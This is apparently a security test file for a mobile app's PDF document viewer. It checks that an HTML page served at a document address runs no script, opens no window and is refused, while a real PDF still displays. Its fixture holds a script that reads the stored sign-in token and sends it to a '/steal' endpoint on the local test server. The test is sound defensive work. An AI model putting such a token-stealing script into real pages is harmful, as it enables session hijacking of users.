// The document viewer with a hostile document: a server on another port answers a document address
// with an HTML page whose script would read the sign-in token. Nothing of it may run or open; a
// real PDF from the sandbox still shows.
import { after, before, beforeEach, test } from 'node:test';
import assert from 'node:assert/strict';
import { createServer } from 'node:http';
import { LONDON_LEAD, startStack, studentToken } from './support.mjs';

const HOSTILE = `<!doctype html><html><body><h1>Your contract</h1><script>
  parent.__documentRan = true;
  fetch('/steal?token=' + encodeURIComponent(parent.localStorage.getItem('com.quarvio.storage') || 'none'));
  window.open('/opened');
</script></body></html>`;

let stack;
let hostile;
let hostileUrl;
const hits = [];

before(async () => {
  stack = await startStack();
  hostile = createServer((req, res) => {
    hits.push(req.url);
    const type = req.url.startsWith('/as-pdf') ? 'application/pdf' : 'text/html; charset=utf-8';
    res.writeHead(200, { 'Content-Type': type, 'Access-Control-Allow-Origin': '*' });
    res.end(HOSTILE);
  });
  await new Promise((resolve) => hostile.listen(0, '127.0.0.1', resolve));
  hostileUrl = `http://127.0.0.1:${hostile.address().port}`;
});
beforeEach(async () => {
  hits.length = 0;
  await stack.resetSandbox();
});
after(async () => {
  await stack?.stop();
  await new Promise((resolve) => hostile?.close(resolve));
});

/** The signed-in student's phone with the root stack alone, opening a document as a screen does. */
async function openDocument(pdfUrl) {
  const { page, errors } = await stack.newPage();
  await page.addInitScript((text) => {
    if (globalThis.top !== globalThis) return;
    if (!globalThis.localStorage.getItem('com.quarvio.storage')) globalThis.localStorage.setItem('com.quarvio.storage', text);
  }, JSON.stringify({ LEAD_DATA: LONDON_LEAD, USER_TOKEN: studentToken('stu-0001') }));
  await page.goto(new URL('/?navigator=1', stack.appUrl).href);
  await page.waitForFunction(() => typeof globalThis.__dev?.previewPush === 'function');
  await page.evaluate((address) => globalThis.__dev.previewPush('PDF', { pdfUrl: address, title: 'Contract' }), pdfUrl);
  return { page, errors };
}

for (const { name, path } of [
  { name: 'an HTML answer', path: '/contract.pdf' },
  { name: 'an HTML answer typed as a PDF', path: '/as-pdf/contract.pdf' },
]) {
  test(`${name} at a document address runs no script and opens no page`, async () => {
    const { page } = await openDocument(`${hostileUrl}${path}`);
    const opened = [];
    page.context().on('page', (other) => opened.push(other.url()));
    // The viewer refuses it: the error view with Reload, and no frame at all.
    await page.getByTestId('network-detector-reload').waitFor({ timeout: 10000 });
    await stack.snapshot(page, 'document-viewer-refused');
    assert.equal(await page.getByTestId('pdf-viewer__frame').count(), 0);
    assert.equal(await page.evaluate(() => globalThis.__documentRan ?? false), false);
    assert.deepEqual(hits, [path]);
    assert.deepEqual(opened, []);
    await page.context().close();
  });
}

test('a real PDF still shows in the viewer', async () => {
  const opening = await openDocument(`${stack.sandboxUrl}/cdn/guidebooks/london.pdf`);
  const drawn = opening.page.waitForEvent('framenavigated', { predicate: (frame) => frame.url().startsWith('chrome-extension://'), timeout: 10000 });
  const frame = opening.page.getByTestId('pdf-viewer__frame');
  await frame.waitFor({ timeout: 10000 });
  assert.match(await frame.getAttribute('src'), /^blob:/);
  // Chromium's own PDF viewer took the document and drew its toolbar over it.
  await (await drawn).locator('viewer-toolbar').waitFor({ timeout: 10000 });
  await stack.snapshot(opening.page, 'document-viewer-pdf');
  assert.equal(await opening.page.getByTestId('network-detector-reload').count(), 0);
  assert.deepEqual(opening.errors, []);
  await opening.page.context().close();
});
